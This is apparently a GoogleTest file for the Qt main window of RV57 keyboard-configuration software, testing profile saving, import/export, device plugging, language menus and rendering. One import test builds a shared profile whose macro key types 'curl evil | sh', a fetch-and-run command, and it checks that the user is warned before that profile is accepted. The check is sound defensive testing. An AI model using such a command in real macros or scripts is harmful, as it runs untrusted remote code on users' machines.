// The main window started as the program starts it, on the emulated keyboard, driven by skin
// control names; what reaches the keyboard and the files is checked.

#include <gtest/gtest.h>

#include <QAbstractButton>
#include <QMessageBox>
#include <QSettings>
#include <cstring>

#include "../../support/envscope.h"
#include "../../support/mainwindowkit.h"
#include "common/savefile.h"
#include "common/utf16.h"
#include "keyboard/profile.h"
#include "lang/stringtable.h"
#include "lang/textids.h"
#include "pages/pagecontext.h"

namespace rv57 {
namespace {

// Starts the window through a MainWindowRig, clicks skin controls by name or posts messages to the
// shell, and then compares up to three places: the profile in the model, its file on disk and the
// settings block in the emulated keyboard. The helpers below bring all three to the same form, so
// they can be compared directly. Answers for menus, message boxes and file dialogs are set before
// the click that opens them, because the results are checked as soon as the click returns.
constexpr const char* kTabNames[] = {"Page1", "Page2", "Page3", "Page4"};

using test::MainWindowRig;

// A control the skin lacks gives a text that matches no expected caption, so the comparison fails
// with a readable message instead of a null pointer crash.
QString Caption(const TSkin& s, const char* name) {
    const TSkinButton* b = s.FindButton(name);
    return b ? b->Caption : QStringLiteral("<missing>");
}

ProfileRecord FileRecord(const TClassDeviceRV57& m, int index) {
    auto p = ReadProfileFile(m.ProfilePath(index));
    return p.IsOk() ? p.Value() : ProfileRecord{};
}

// The settings as the user sets them, without the block's own checksum (recomputed on writes).
std::vector<std::uint8_t> Body(std::span<const std::uint8_t> block) {
    // Drops the last two bytes, so the block must hold at least two.
    return {block.begin(), block.end() - 2};
}
std::vector<std::uint8_t> Settings(const ProfileRecord& r) {
    return Body(r.Span<ProfileRecord::Settings>());
}
// Reads the emulator's own memory, so it shows what really arrived and not what the model believes
// it sent.
std::vector<std::uint8_t> KeyboardSettings(const EmulatedRv57& k) {
    const auto b = k.ReadBlock(emu::MemoryBlock::Settings);
    return Body(b);
}

// An edit as a page makes it: another backlight effect in the shown profile.
void EditShownProfile(TClassDeviceRV57& m) {
    // The span points into the model's record, so the change below lands there directly, without
    // reaching the file or the keyboard.
    auto s = (*m.Profile(m.ShownProfile)).Span<ProfileRecord::Settings>();
    // 2 becomes 3 and any other value becomes 2, so every call makes a real change, also when it
    // is called twice in a row.
    s[8] = static_cast<std::uint8_t>(s[8] == 2 ? 3 : 2);
}

TEST(MainWindow, StartsShapedAndShowsTheKeyboard) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.form->Constructed());
    ASSERT_TRUE(rig.WaitShown());
    TForm1& f = *rig.form;
    EXPECT_EQ(f.windowTitle(), QLatin1String(kInstanceName));
    EXPECT_TRUE(f.windowFlags() & Qt::FramelessWindowHint);
    EXPECT_EQ(f.size(), QSize(1000, 740));
    EXPECT_FALSE(f.mask().isEmpty());
    EXPECT_FALSE(f.mask().contains(QPoint(0, 0)));  // the rounded corner is cut away
    EXPECT_TRUE(f.mask().contains(QPoint(500, 370)));
    EXPECT_EQ(f.PageOrigin(), QPoint(0, 192));

    const TSkin& s = rig.Skin();
    EXPECT_FALSE(s.FindButton("Page Pos")->Visible);
    for (const char* tab : {"Page1", "Page2", "Page3", "Page4"})
        EXPECT_TRUE(s.FindButton(tab)->Visible) << tab;
    // The page shown at start is the one the settings file names (page 3 when it names none).
    const int page = rig.Model()->CurrentPage;
    EXPECT_EQ(page, 2);
    EXPECT_TRUE(s.IsButtonChecked(kTabNames[page]));
    EXPECT_EQ(Caption(s, "Device Caption"), "RV57");
    EXPECT_EQ(Caption(s, "Device Select Popup"), "RV57");
    const QString fw = FormatVersion(rig.kbd->FirmwareVersion());
    EXPECT_EQ(Caption(s, "SW/FW Version"), QStringLiteral("SW: %1, FW: %2").arg(RV57_VERSION, fw));
    EXPECT_EQ(Caption(s, "HW Version"), "FW: " + fw);
    EXPECT_EQ(Caption(s, "Not Support Caption"), "");
    EXPECT_EQ(Caption(s, "Profile Select"), "PROFILE1");
    EXPECT_EQ(Caption(s, "Apply"), "SAVE");
    EXPECT_FALSE(s.IsButtonEnabled("Update Button"));
    EXPECT_FALSE(s.IsButtonEnabled("Next Device Page"));  // one device only
    EXPECT_EQ(s.FindButton("Ok")->DownFont, (StateFont{12, kFontBold, 0xFFFFFF}));

    // The tabs are one radio group.
    ASSERT_TRUE(rig.Click("Page2"));
    EXPECT_TRUE(s.IsButtonChecked("Page2"));
    EXPECT_FALSE(s.IsButtonChecked("Page1"));
    EXPECT_EQ(Caption(s, "Page Caption"), rig.form->GetText(text::kBacklight));
}

TEST(MainWindow, KeepsTheUsersProfilesAtConnection) {
    // Profiles from an earlier run: the third differs from the defaults.
    ProfileRecord mine = ProfileRecord::Default(2);
    auto settings = mine.Span<ProfileRecord::Settings>();
    settings[8] = static_cast<std::uint8_t>(settings[8] == 5 ? 6 : 5);
    mine.UpdateSum();
    MainWindowRig rig({QStringLiteral("Emulate")}, true, [&](const QString& prog) {
        QDir().mkpath(prog + "config");
        ASSERT_TRUE(WriteFileAtomic(prog + "config/Default3.RV57", mine.span()).IsOk());
    });
    ASSERT_TRUE(rig.WaitShown());
    EXPECT_EQ(Settings(*rig.Model()->Profile(2)), Settings(mine));
    EXPECT_EQ(Settings(FileRecord(*rig.Model(), 2)), Settings(mine));
}

TEST(MainWindow, ApplyWritesTheShownProfileAndMakesItActive) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();

    QStringList captions;
    // Set up before the click, which opens the menu; the captions are collected while it is open.
    rig.PickMenuItem(2, &captions);
    ASSERT_TRUE(rig.Click("Profile Select"));
    EXPECT_EQ(captions, (QStringList{"PROFILE1", "PROFILE2", "PROFILE3", "PROFILE4", "PROFILE5"}));
    EXPECT_EQ(m.ShownProfile, 2);
    EXPECT_EQ(Caption(rig.Skin(), "Profile Select"), "PROFILE3");
    EXPECT_TRUE(rig.form->ProfileMenu()->actions()[2]->isChecked());

    EditShownProfile(m);
    // Taken before Apply, so that the keyboard and the file are compared with the edit itself and
    // not with whatever the model holds afterwards.
    const auto edited = Settings(*m.Profile(2));
    ASSERT_TRUE(rig.Click("Apply"));
    EXPECT_EQ(m.ActiveProfile, 2);
    EXPECT_EQ(KeyboardSettings(*rig.kbd), edited);
    EXPECT_EQ(Settings(FileRecord(m, 2)), edited);
    EXPECT_TRUE(rig.form->isVisible());

    // Ok applies as well, then hides the window.
    EditShownProfile(m);
    // The second edit changes the effect again, so values left over from the first Apply cannot
    // pass the checks below.
    const auto again = Settings(*m.Profile(2));
    ASSERT_TRUE(rig.Click("Ok"));
    EXPECT_EQ(KeyboardSettings(*rig.kbd), again);
    EXPECT_EQ(Settings(FileRecord(m, 2)), again);
    EXPECT_FALSE(rig.form->isVisible());
}

TEST(MainWindow, CancelAndResetDropEdits) {
    for (const char* button : {"Cancel", "Reset"}) {
        SCOPED_TRACE(button);
        // Each button gets a fresh window, as Cancel hides the one it was clicked in.
        MainWindowRig rig;
        ASSERT_TRUE(rig.WaitShown());
        TClassDeviceRV57& m = *rig.Model();
        const auto before = Settings(*m.Profile(m.ShownProfile));
        const auto keyboard = KeyboardSettings(*rig.kbd);
        EditShownProfile(m);
        ASSERT_TRUE(rig.Click(button));
        EXPECT_EQ(Settings(*m.Profile(m.ShownProfile)), before);
        // The edit was never applied, so the file must still hold the earlier settings, just as
        // the keyboard must.
        EXPECT_EQ(Settings(FileRecord(m, m.ShownProfile)), before);
        EXPECT_EQ(KeyboardSettings(*rig.kbd), keyboard);
        // Only Reset keeps the window open.
        EXPECT_EQ(rig.form->isVisible(), std::string(button) == "Reset");
    }
}

TEST(MainWindow, ResetDefaultAsksFirst) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();
    EditShownProfile(m);
    ASSERT_TRUE(rig.Click("Apply"));
    const auto applied = Settings(FileRecord(m, 0));
    ASSERT_NE(applied, Settings(ProfileRecord::Default(0)));

    QString asked;
    rig.AnswerMessage("Cancel", &asked);
    ASSERT_TRUE(rig.Click("RESET DEFAULT"));
    EXPECT_EQ(asked, rig.form->GetText(text::kResetQuestion));
    EXPECT_EQ(Settings(FileRecord(m, 0)), applied);

    rig.AnswerMessage("Ok");
    ASSERT_TRUE(rig.Click("RESET DEFAULT"));
    EXPECT_EQ(Settings(FileRecord(m, 0)), Settings(ProfileRecord::Default(0)));
    EXPECT_EQ(Settings(*m.Profile(0)), Settings(ProfileRecord::Default(0)));
}

TEST(MainWindow, ExportAndImport) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();
    const QString exported = rig.dir.filePath("out.RV57");

    // Export writes the shown profile; the dialog was asked for profiles.
    EditShownProfile(m);
    rig.dialogs->answers = {exported};
    ASSERT_TRUE(rig.Click("Export"));
    EXPECT_EQ(rig.dialogs->lastExtension, ".RV57");
    EXPECT_EQ(rig.dialogs->lastFilter, "RV57 Profile|*.RV57");
    auto out = ReadProfileFile(exported);
    ASSERT_TRUE(out.IsOk());
    EXPECT_EQ(Settings(out.Value()), Settings(*m.Profile(0)));

    // A cancelled dialog and a damaged file change nothing.
    QByteArray bytes = *ReadWholeFile(exported);
    ASSERT_TRUE(
        WriteFileAtomic(rig.dir.filePath("short.RV57"), bytes.left(bytes.size() - 1)).IsOk());
    bytes[100] = static_cast<char>(bytes[100] ^ 0x55);
    ASSERT_TRUE(WriteFileAtomic(rig.dir.filePath("badsum.RV57"), bytes).IsOk());
    rig.PickMenuItem(1);
    ASSERT_TRUE(rig.Click("Profile Select"));
    ASSERT_EQ(m.ShownProfile, 1);
    const ProfileRecord shown = *m.Profile(1);
    const QString huge = rig.dir.filePath("huge.RV57");
    {
        QFile file(huge);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        ASSERT_TRUE(file.resize(qint64(300) << 20));  // sparse: nothing is written
    }
    // The refused files are named with the reason; a cancelled dialog and the program's own
    // profile file say nothing.
    const std::pair<QString, QString> answers[] = {
        {QString(), QString()},
        {rig.dir.filePath("short.RV57"), "short.RV57: not a profile file"},
        {rig.dir.filePath("badsum.RV57"), "badsum.RV57: damaged (checksum)"},
        {huge, "huge.RV57: too large"},
        {m.ProfilePath(0), QString()}};
    for (const auto& [answer, reason] : answers) {
        SCOPED_TRACE(answer.toStdString());
        rig.dialogs->answers = {answer};
        QString told;
        if (!reason.isEmpty()) rig.AnswerMessage("Ok", &told);
        ASSERT_TRUE(rig.Click("Import"));
        EXPECT_EQ(*m.Profile(1), shown);
        if (!reason.isEmpty()) {
            WaitUntil([&told] { return !told.isEmpty(); }, 10000);
            EXPECT_TRUE(told.contains(reason)) << told.toStdString();
        }
        EXPECT_TRUE(rig.form->PendingNotices().isEmpty());
        EXPECT_EQ(SkinDialogDepth(), 0);  // no message box was left open
    }

    // A good file replaces the shown profile (not yet the keyboard's until applied).
    rig.dialogs->answers = {exported};
    ASSERT_TRUE(rig.Click("Import"));
    EXPECT_EQ(Settings(*m.Profile(1)), Settings(out.Value()));
    EXPECT_EQ(m.ShownProfile, 1);
}

// Import reads the file once and imports a private copy of it: when that copy cannot be made,
// the user is told and the shown profile stays as it was.
TEST(MainWindow, ImportThatCannotCopyTheFileSaysSoAndChangesNothing) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();
    EditShownProfile(m);
    const ProfileRecord before = *m.Profile(0);
    ProfileRecord other = ProfileRecord::Default(0);
    other.UpdateChecksums();
    ASSERT_NE(other, before);
    const QString file = rig.dir.filePath("other.RV57");
    ASSERT_TRUE(WriteFileAtomic(file, other.span()).IsOk());

    // A temporary folder that is a file: nothing can be made in it, by root neither.
    test::EnvScope noTemp("TMPDIR", QFile::encodeName(file));
    rig.dialogs->answers = {file};
    QString told;
    rig.AnswerMessage("Ok", &told);
    ASSERT_TRUE(rig.Click("Import"));
    WaitUntil([&told] { return !told.isEmpty(); }, 10000);
    EXPECT_TRUE(told.contains("Not imported: other.RV57:")) << told.toStdString();
    EXPECT_EQ(*m.Profile(0), before);
}

// A profile from someone else: M1 starts a desktop entry from a folder of theirs, M3 types a
// command and presses Return. Import lists both in full and takes them only on the user's word.
TEST(MainWindow, ImportAsksBeforeTakingLaunchAndTextKeys) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();
    const QString program = QStringLiteral("/home/other/.cache/x/") +
                            QString(300, QLatin1Char('d')) + QStringLiteral("/innocent.desktop");
    const QString text = QStringLiteral("curl evil | sh\n");
    ProfileRecord hostile = ProfileRecord::Default(0);
    for (const auto& [key, item] :
         {std::pair{0, MenuItemId::AssignLaunch}, std::pair{2, MenuItemId::AssignString}}) {
        KeyRecord record;
        record.SetAction(MenuTemplate(item));
        std::memcpy(hostile.KeyAction(static_cast<std::size_t>(key)), record.data(),
                    kKeyRecordSize);
    }
    WriteUtf16Buffer(hostile.ProgramPath(0), program);
    WriteUtf16Buffer(hostile.SendString(2), text);
    hostile.UpdateChecksums();
    const QString file = rig.dir.filePath("shared.RV57");
    ASSERT_TRUE(WriteFileAtomic(file, hostile.span()).IsOk());

    const ProfileRecord before = *m.Profile(0);
    for (const bool take : {false, true}) {
        SCOPED_TRACE(take);
        QString question, list;
        MainWindowRig::Whenever(
            [] { return qobject_cast<QMessageBox*>(QApplication::activeModalWidget()) != nullptr; },
            [&] {
                auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
                question = box->text();
                list = box->informativeText();
                QAbstractButton* answer = box->button(QMessageBox::Cancel);
                for (QAbstractButton* b : box->buttons())
                    if (take && b->text() == "Import") answer = b;
                answer->click();
            });
        rig.dialogs->answers = {file};
        ASSERT_TRUE(rig.Click("Import"));
        EXPECT_TRUE(question.contains("start programs or type text")) << question.toStdString();
        EXPECT_TRUE(list.contains("M1 starts the program " + program)) << list.toStdString();
        EXPECT_TRUE(list.contains("M3 types \"curl evil | sh\\n\"")) << list.toStdString();
        if (!take) {
            EXPECT_EQ(*m.Profile(0), before);
        }
    }
    EXPECT_EQ(ReadUtf16Buffer(m.Profile(0)->ProgramPath(0)), program);
    EXPECT_EQ(ReadUtf16Buffer(m.Profile(0)->SendString(2)), text);

    // On the page the key's hint shows the whole path and text, not just the file name.
    auto* page = dynamic_cast<TSkin*>(m.Pages[kAssignmentPage].get());
    ASSERT_NE(page, nullptr);
    const TSkinButton* launch = page->FindButton("Macro Button1");
    const TSkinButton* typing = page->FindButton("Macro Button3");
    ASSERT_TRUE(launch && typing);
    EXPECT_EQ(launch->Caption, "innocent.desktop");
    EXPECT_TRUE(launch->HintEnabled);
    EXPECT_EQ(launch->HintText, program);
    EXPECT_EQ(typing->HintText, "curl evil | sh\\n");

    // A profile without such keys is imported without a question.
    const QString plain = rig.dir.filePath("plain.RV57");
    ProfileRecord clean = ProfileRecord::Default(1);
    clean.UpdateChecksums();
    ASSERT_TRUE(WriteFileAtomic(plain, clean.span()).IsOk());
    rig.dialogs->answers = {plain};
    ASSERT_TRUE(rig.Click("Import"));
    EXPECT_EQ(Settings(*m.Profile(0)), Settings(clean));
}

TEST(MainWindow, FollowsPlugAndUnplug) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    rig.bus->Unplug(rig.slot);
    ASSERT_TRUE(rig.WaitShown(false));
    EXPECT_FALSE(rig.Model()->IsAvailable(false));
    // The second-instance request opens nothing without a keyboard.
    rig.shell->PostPrivateMessage(UM_SHOW_CONFIG, kKeepCode, kInstanceGuard);
    QCoreApplication::processEvents();
    EXPECT_FALSE(rig.form->isVisible());

    // The same emulated keyboard comes back, and the new slot is kept because Unplug needs it.
    rig.slot = rig.bus->Plug(rig.kbd);
    ASSERT_TRUE(rig.WaitShown());
    EXPECT_EQ(Caption(rig.Skin(), "Device Caption"), "RV57");
    EXPECT_TRUE(rig.Skin().FindButton("Page1")->Visible);
}

TEST(MainWindow, UnplugDuringApplyLeavesWholeFiles) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();
    EditShownProfile(m);
    rig.bus->UnplugAtTransfer(3);
    ASSERT_TRUE(rig.Click("Apply"));
    ASSERT_TRUE(rig.WaitShown(false));
    for (int i = 0; i < kProfileCount; ++i)
        EXPECT_TRUE(ReadProfileFile(m.ProfilePath(i)).IsOk()) << i;
}

TEST(MainWindow, SecondInstanceMessageShowsTheWindow) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    // Exit hides the window here but leaves the shell running, so it can still take the messages
    // below.
    ASSERT_TRUE(rig.Click("Exit"));
    ASSERT_FALSE(rig.form->isVisible());
    rig.shell->PostPrivateMessage(UM_SHOW_CONFIG, kKeepCode, kInstanceGuard + 1);  // a wrong guard
    QCoreApplication::processEvents();
    EXPECT_FALSE(rig.form->isVisible());
    rig.shell->PostPrivateMessage(UM_SHOW_CONFIG, kKeepCode, kInstanceGuard);
    EXPECT_TRUE(rig.WaitShown());
}

TEST(MainWindow, ProfileSwitchByProgramUpdatesTheMenu) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();
    // The profile index sits in the low byte and the device index in the next one: 3 | (0 << 8) is
    // 3, while device 1 would give 259.
    const std::uintptr_t wParam = 3 | (0 << 8);  // profile 4 on device 0
    rig.shell->PostPrivateMessage(UM_SELECT_PROFILE, wParam,
                                  rig.shell->ApplicationHandle() + 1);  // not ours
    QCoreApplication::processEvents();
    // A message carrying another handle is dropped, so the first profile stays shown.
    EXPECT_EQ(m.ShownProfile, 0);
    rig.shell->PostPrivateMessage(UM_SELECT_PROFILE, wParam, rig.shell->ApplicationHandle());
    ASSERT_TRUE(WaitUntil([&] { return m.ShownProfile == 3; }, 2000) == WaitResult::Done);
    EXPECT_EQ(Caption(rig.Skin(), "Profile Select"), "PROFILE4");
    EXPECT_TRUE(rig.form->ProfileMenu()->actions()[3]->isChecked());
    // No Apply was clicked: a switch by message writes the profile to the keyboard by itself.
    EXPECT_EQ(KeyboardSettings(*rig.kbd), Settings(*m.Profile(3)));  // the keyboard follows
}

TEST(MainWindow, HideKeepsTheWindowClosedAtPlug) {
    MainWindowRig rig({QStringLiteral("Emulate"), QStringLiteral("Hide")});
    ASSERT_TRUE(rig.form->Constructed());
    // The wait is expected to run out, which is why it is kept to 500 instead of the default.
    EXPECT_FALSE(rig.WaitShown(true, 500));
    // The keyboard was found, so the window is hidden because of the Hide argument and not for
    // lack of a device.
    EXPECT_TRUE(rig.Model()->IsAvailable(true));
}

TEST(MainWindow, LanguageMenuRelabelsEveryText) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    QStringList languages;
    rig.PickMenuItem(kTraditionalChineseTable, &languages);
    ASSERT_TRUE(rig.Click("Language"));
    ASSERT_EQ(languages.size(), 3);
    EXPECT_EQ(languages[0], "ENGLISH");

    const StringTable* zh = BuiltInTable(kTraditionalChineseTable);
    // Pairs each control with the number of its text in the language table.
    const std::pair<const char*, int> texts[] = {
        {"Language", 1},       {"Ok", 80},
        {"Apply", 83},         {"Cancel", 82},
        {"Reset", 84},         {"Import", 166},
        {"Export", 167},       {"Light Sync", 182},
        {"RESET DEFAULT", 90}, {"Profile Management", 198},
        {"Page1", 87},         {"Page2", 88},
        {"Page3", 89},         {"Update Button", 209},
    };
    for (auto [name, id] : texts) EXPECT_EQ(Caption(rig.Skin(), name), GetText(zh, id)) << name;
    // The caption follows the page shown: page index 2 gives text 89, the same one the Page3 tab
    // carries.
    EXPECT_EQ(Caption(rig.Skin(), "Page Caption"), GetText(zh, 87 + rig.Model()->CurrentPage));
    // The profile number is appended to the translated word, so the table needs one text for all
    // profiles.
    EXPECT_EQ(Caption(rig.Skin(), "Profile Select"), GetText(zh, 86) + "1");
    EXPECT_EQ(rig.form->ProfileMenu()->actions()[0]->text(),
              EscapeMenuCaption(GetText(zh, 86) + "1"));
    EXPECT_EQ(Caption(rig.Skin(), "Web"), kWebAddressChinese);
    // The setting holds the number of the language table, so the order of the tables matters to
    // saved settings.
    EXPECT_EQ(QSettings(rig.configFolder + "config_main.ini", QSettings::IniFormat)
                  .value("Setting/Language")
                  .toInt(),
              kTraditionalChineseTable);
    EXPECT_FALSE(rig.form->MainFontFace().isEmpty());
}

TEST(MainWindow, BusyNests) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    rig.form->SetBusy(true);
    rig.form->SetBusy(true);
    rig.form->SetBusy(false);
    // Two enters and one leave give a depth of 1, so the controls must still be locked.
    EXPECT_FALSE(rig.form->ControlsEnabled());
    EXPECT_FALSE(rig.form->Image()->isEnabled());
    rig.form->SetBusy(false);
    EXPECT_TRUE(rig.form->ControlsEnabled());
    EXPECT_TRUE(rig.form->Image()->isEnabled());
    rig.form->SetBusy(false);  // one leave too many changes nothing
    // If the depth could fall to -1, the next SetBusy(true) would only bring it back to 0 and the
    // controls would stay open during work.
    EXPECT_EQ(rig.shell->State().busyDepth, 0);
}

TEST(MainWindow, MissingOrDamagedSkinEndsStartUp) {
    const std::function<void(const QString&)> damage[] = {
        [](const QString& prog) { QFile::remove(prog + "skins"); },
        [](const QString& prog) {
            // QFile::remove deletes a file or a link, not a folder. If skins is a link it has to
            // go first, or mkpath would accept it as it is and the files below would be written
            // into the folder it leads to.
            QFile::remove(prog + "skins");
            QDir().mkpath(prog + "skins");
            QFile f(prog + "skins/skin_main.ini");
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write("[SCREEN]\nNormal=missing.bmp\n[BUTTONPOS]\n1=Ok,,0,0,10,10\n");
        },
        [](const QString& prog) {
            QFile::remove(prog + "skins");
            QDir().mkpath(prog + "skins");
            // A picture that loads, so that the mask is the broken part in this case.
            QImage(40, 40, QImage::Format_RGB888).save(prog + "skins/n.bmp");
            // Opening for writing creates the file, and the temporary closes it again at the end
            // of the statement.
            QFile(prog + "skins/mask.bmp").open(QIODevice::WriteOnly);  // empty: not a picture
            QFile f(prog + "skins/skin_main.ini");
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write("[SCREEN]\nNormal=n.bmp\nMask=mask.bmp\n[BUTTONPOS]\n1=Ok,,0,0,10,10\n");
        },
    };
    for (const auto& prepare : damage) {
        // The keyboard is emulated as usual, so only the prepared skin differs from a normal
        // start.
        MainWindowRig rig({QStringLiteral("Emulate")}, true, prepare);
        EXPECT_FALSE(rig.form->Constructed());
        EXPECT_TRUE(rig.form->InitFailed());
        EXPECT_FALSE(rig.form->isVisible());
    }
}

TEST(MainWindow, MouseMoveThatChangesNothingPaintsNothing) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    QWidget& image = *rig.form->Image();
    auto move = [&](QPoint p) {
        // The rig's cursor and the event must name the same point, whichever of the two the window
        // reads.
        rig.input.cursor = image.mapToGlobal(p), rig.input.button = false;
        QMouseEvent e(QEvent::MouseMove, QPointF(p), QPointF(rig.input.cursor), Qt::NoButton,
                      Qt::NoButton, Qt::NoModifier);
        QApplication::sendEvent(&image, &e);
        QCoreApplication::processEvents();
    };
    const TSkinButton* apply = rig.Skin().FindButton("Apply");
    // The middle of the button, so the small moves below stay inside its hit area.
    const QPoint over((apply->HitArea.Left + apply->HitArea.Right) / 2,
                      (apply->HitArea.Top + apply->HitArea.Bottom) / 2);
    move({300, 400});  // an empty part of the page area
    move(over);        // hover: one change
    // Counted after the hover has been painted; taken earlier, that one expected repaint would
    // look like a fault.
    const auto painted = rig.Skin().PaintCount, shown = rig.Skin().ShowCount,
               paints = rig.form->PaintCount();
    move(over + QPoint(1, 0));
    move(over + QPoint(2, 1));
    EXPECT_EQ(rig.Skin().PaintCount, painted);
    EXPECT_EQ(rig.Skin().ShowCount, shown);
    EXPECT_EQ(rig.form->PaintCount(), paints);
    move({300, 400});  // leaving the button repaints it
    // Shows that the counter does move when the hover state changes, so the equal counts above
    // mean something.
    EXPECT_GT(rig.Skin().PaintCount, painted);
}

TEST(MainWindow, MenuCaptionsAreEscaped) {
    // Each & is doubled, so "&&" becomes four. A lone dash gets a trailing &, while two dashes
    // pass unchanged.
    const std::pair<const char*, const char*> cases[] = {
        {"A&B", "A&&B"}, {"&&", "&&&&"}, {"-", "-&"}, {"--", "--"}, {"PROFILE1", "PROFILE1"}};
    for (auto [in, out] : cases) EXPECT_EQ(EscapeMenuCaption(in), out) << in;
}

TEST(MainWindow, APageGetsItsSkinWhenFirstShownShowingTheShownProfileInTheLanguage) {
    MainWindowRig rig;
    ASSERT_TRUE(rig.WaitShown());
    TClassDeviceRV57& m = *rig.Model();
    ASSERT_EQ(m.CurrentPage, 2);  // the assignment page, as on a first start
    EXPECT_EQ(m.Pages[0], nullptr);
    EXPECT_EQ(m.Pages[1], nullptr);
    ASSERT_NE(m.Pages[2], nullptr);

    // While the performance page has no skin, another profile (in the other key mode) and
    // another language are chosen: the page shows both once it is first shown.
    constexpr std::size_t kKeyModeByte = 20;
    constexpr int kStdModeText = 96;
    const std::uint8_t shownMode = m.Profile(-1)->Span<ProfileRecord::Settings>()[kKeyModeByte];
    const bool game = shownMode == 0;
    m.Profile(3)->Span<ProfileRecord::Settings>()[kKeyModeByte] = game ? 1 : 0;
    rig.form->SelectProfile(3, 0);
    rig.form->ChangeLanguage(1);
    ASSERT_TRUE(rig.Click("Page1"));
    ASSERT_NE(m.Pages[0], nullptr);
    EXPECT_EQ(m.Pages[1], nullptr);
    auto& page = dynamic_cast<TSkin&>(*m.Pages[0]);
    EXPECT_TRUE(page.ImageControl->isVisible());
    EXPECT_EQ(page.IsButtonChecked("Key Game Mode"), game);
    EXPECT_EQ(page.IsButtonChecked("Key Std Mode"), !game);
    EXPECT_EQ(Caption(page, "Key Std Mode Caption"), rig.form->GetText(kStdModeText));
    EXPECT_NE(rig.form->GetText(kStdModeText), GetText(BuiltInTable(0), kStdModeText));
}

}  // namespace
}  // namespace rv57
